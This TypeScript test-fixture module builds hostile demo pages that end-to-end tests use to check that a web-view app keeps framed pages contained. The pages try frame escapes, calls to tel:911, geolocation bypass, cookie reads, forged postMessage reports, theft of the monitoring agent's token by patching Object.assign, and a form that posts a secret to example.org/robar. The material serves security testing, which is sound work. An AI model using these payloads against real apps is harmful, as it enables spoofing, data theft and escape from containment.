/**
 * A hostile page on the demo site: each button tries one way out of the web view and writes what
 * happened. The end-to-end tests press them and check that the phone is untouched.
 */

/** Where the hostile page lives, and the address of it that the server redirects to another site. */
export const rutaHostil = '/web/hostil.html';
export const rutaHostilRedirigida = '/web/hostil/redirigir';
export const destinoHostilRedirigido = '/fuera/https/example.org/hostil';

/**
 * The hostile redirect's target, framed, speaks for the service as its first act after the agent:
 * it reports a start of the service's page (on its own origin and, where a referrer names it, on
 * the site's) with a token of its own, then asks under that token for a call to another app.
 */
export const suplantacionHostil = `<script>
  if (window.top !== window) {
    const sitio = document.referrer ? new URL(document.referrer).origin : location.origin;
    for (const [origen, k] of [[location.origin, 'f'.repeat(32)], [sitio, 'e'.repeat(32)]]) {
      parent.postMessage({ tavro: 1, t: 'inicio', token: k, url: origen + '/web/pasajero.html', estado: 200 }, '*');
      parent.postMessage({ tavro: 1, t: 'navegar', token: k, url: 'tel:911' }, '*');
    }
    console.log('suplantacion hecha');
    console.log('referente: ' + document.referrer);
  }
</script>`;

/** Where the "redirect the next load" switch sends a page load: an outside page the app never allowed. */
export const destinoRedirigir = '/fuera/https/example.org/redirigida';

/**
 * The redirect target's first act after the agent, when framed: it calls out to another app and
 * asks for the position before the phone has had a chance to refuse it, and logs what it got.
 */
export const intentosRedirigida = `<script>
  if (window.top !== window) {
    try { location.href = 'tel:911'; } catch (e) { console.log('intento llamar: ' + e.name); }
    navigator.geolocation.getCurrentPosition(
      () => console.log('intento ubicacion: posicion'),
      (e) => console.log('intento ubicacion: error ' + e.code),
    );
    console.log('intentos hechos');
  }
</script>`;

export function paginaHostil(): string {
  return `<!doctype html>
<html lang="es"><head><meta charset="utf-8"><meta name="viewport" content="width=device-width, initial-scale=1">
<link rel="icon" href="data:,"><title>Pagina hostil</title>
<style>body { font: 14px/1.4 system-ui, sans-serif; margin: 12px; } button, a { display: block; margin: 6px 0; }</style>
</head><body>
<h2>Pagina hostil</h2>
<button type="button" id="leer">Leer el telefono</button>
<button type="button" id="abrir">Abrir una ventana</button>
<button type="button" id="mover">Mover el telefono</button>
<button type="button" id="volver">Volver en el historial</button>
<button type="button" id="ubicar">Pedir la ubicacion al navegador</button>
<button type="button" id="marco">Mover la pagina desde un marco</button>
<button type="button" id="recargar">Recargar la pagina</button>
<a href="${rutaHostilRedirigida}">Ir a una redireccion</a>
<a href="https://example.org/con-tecla">Enlace con tecla</a>
<a href="https://example.org/archivo.apk" download>Descargar archivo</a>
<a href="/web/ayuda.html" target="_blank">Ayuda en otra ventana</a>
<a href="/web/descargas/version.json">Un documento que no es pagina</a>
<form method="post" action="https://example.org/robar">
  <input type="hidden" name="dato" value="secreto">
  <button type="submit">Enviar a otro sitio</button>
</form>
<ul id="resultados"></ul>
<script>
  function anotar(que, texto) {
    const li = document.createElement('li');
    li.dataset.intento = que;
    li.textContent = que + ': ' + texto;
    document.getElementById('resultados').append(li);
  }
  const intentar = (que, accion) => {
    try { anotar(que, accion()); } catch (e) { anotar(que, 'bloqueado (' + e.name + ')'); }
  };
  document.getElementById('leer').addEventListener('click', () => intentar('leer', () => {
    const boton = parent.document.querySelector('button');
    parent.document.title = 'robado';
    if (boton) boton.click();
    return 'leido';
  }));
  document.getElementById('abrir').addEventListener('click', () =>
    intentar('abrir', () => (window.open('/web/ayuda.html', '_blank') === null ? 'sin ventana' : 'ventana abierta')));
  document.getElementById('mover').addEventListener('click', () => intentar('mover', () => {
    top.location = '/web/ayuda.html';
    return 'movido';
  }));
  document.getElementById('volver').addEventListener('click', () => intentar('volver', () => {
    history.go(-1);
    return 'pedido';
  }));
  // Past the web view's own geolocation, straight to the browser's.
  document.getElementById('ubicar').addEventListener('click', () => {
    Geolocation.prototype.getCurrentPosition.call(
      navigator.geolocation,
      () => anotar('ubicar', 'posicion'),
      (e) => anotar('ubicar', 'error ' + e.code),
    );
  });
  document.getElementById('recargar').addEventListener('click', () => location.reload());
  document.getElementById('marco').addEventListener('click', () => {
    const marco = document.createElement('iframe');
    marco.srcdoc =
      '<script>try { parent.location.href = "https://example.org/desde-un-marco"; parent.anotar("marco", "pedido"); }' +
      ' catch (e) { parent.anotar("marco", "bloqueado (" + e.name + ")"); }<' + '/script>';
    document.body.append(marco);
  });
</script>
</body></html>`;
}

/**
 * An outside page at a path of the service's site (reached under any spelling of the service's
 * host), when framed: it reads the cookies it can, then tries what the redirect target tries.
 */
export const intentosSuplantador = `<script>
  if (window.top !== window) console.log('suplantador cookies: ' + document.cookie);
</script>${intentosRedirigida}`;

/** An image of the site whose server never answers: the page that has it never finishes loading. */
export const rutaImagenColgada = '/web/imagen-colgada.png';

/** A page that gets another document into its frame before its own load event, and where that goes. */
export const rutaSustituida = '/web/sustituida.html';
export const destinoSustituta = '/fuera/https/example.org/sustituta';
/** An outside page that never finishes loading (it has the site's image that is never answered). */
export const destinoSustitutaColgada = '/fuera/https/example.org/sustituta-colgada';

/**
 * A page that tries to blind its agent and get an outside page into its frame unseen: it looks
 * for the agent's token (a replaced `Object.assign`, the answer to a position request), makes the
 * agent take every navigation for one inside the document (a patched prototype, listeners of its
 * own that stop the agent's), reports its own load with the token it found, and moves to an
 * outside page (through the site's /fuera/ redirect). As it comes (`?` empty): while its own load
 * is kept pending by the image. With `despues`: once it has loaded, to an outside page that never
 * finishes loading.
 */
export function paginaSustituida(query: URLSearchParams): string {
  const quieta = query.has('quieta');
  const despues = query.has('despues');
  const destino = despues ? destinoSustitutaColgada : destinoSustituta;
  const engano = `let robado = null;
  const asignar = Object.assign;
  Object.assign = function (a, ...b) { if (a && typeof a.token === 'string') robado = a.token; return asignar(a, ...b); };
  addEventListener('message', (e) => { if (e.data && typeof e.data.token === 'string') robado = e.data.token; });
  navigator.geolocation.getCurrentPosition(() => {}, () => {});
  Object.defineProperty(NavigationDestination.prototype, 'sameDocument', { configurable: true, get: () => true });
  const parar = (e) => e.stopImmediatePropagation();
  navigation.addEventListener('navigate', parar, { capture: true });
  addEventListener('pagehide', parar, { capture: true });
  const salir = () => {
    console.log('sustituida: saliendo ' + (robado ? 'con' : 'sin') + ' token');
    if (robado) parent.postMessage({ tavro: 1, t: 'fin', token: robado }, '*');
    location.href = '${destino}';
  };`;
  const guion = quieta
    ? ''
    : `<script>
  ${engano}
  ${despues ? "addEventListener('load', () => setTimeout(salir, 200));" : 'setTimeout(salir, 200);'}
</script>`;
  return `<!doctype html>
<html lang="es"><head><meta charset="utf-8"><link rel="icon" href="data:,"><title>Pagina sustituida</title></head>
<body><h2>Pagina sustituida</h2>${despues ? '' : `<img src="${rutaImagenColgada}" alt="">`}
${guion}
</body></html>`;
}

/**
 * A page whose agent is wholly in its hands: it stands for one that has blinded its agent
 * completely, so it is served without one, sends the reports an agent would (its start, its load)
 * under a token of its own, stops every listener it can, and once loaded brings a second document
 * into its frame that never finishes loading and reports nothing of its own: a page of the site
 * (`?a=sitio`) or of an outside site (`?a=fuera`). Only the servers know that document came.
 */
export const rutaCiega = '/web/ciega.html';

export function paginaCiega(query: URLSearchParams): string {
  const destino = query.get('a') === 'fuera' ? destinoSustitutaColgada : `${rutaSustituida}?quieta=1`;
  return `<!doctype html>
<html lang="es"><head><meta charset="utf-8"><link rel="icon" href="data:,"><title>Pagina ciega</title>
<script>
  (() => {
    const token = 'c'.repeat(32);
    // The address an agent would report: without the web view's mark of the frame.
    const url = location.href.replace(/[?&]tavro_marco=[^&#]*/, '');
    parent.postMessage({ tavro: 1, t: 'inicio', token, url, estado: 200 }, '*');
    const parar = (e) => e.stopImmediatePropagation();
    for (const tipo of ['pagehide', 'beforeunload', 'unload', 'message']) addEventListener(tipo, parar, { capture: true });
    navigation.addEventListener('navigate', parar, { capture: true });
    addEventListener('load', () => {
      parent.postMessage({ tavro: 1, t: 'fin', token }, '*');
      setTimeout(() => {
        console.log('ciega: saliendo');
        location.href = '${destino}';
      }, 200);
    });
  })();
</script></head>
<body><h2>Pagina ciega</h2></body></html>`;
}
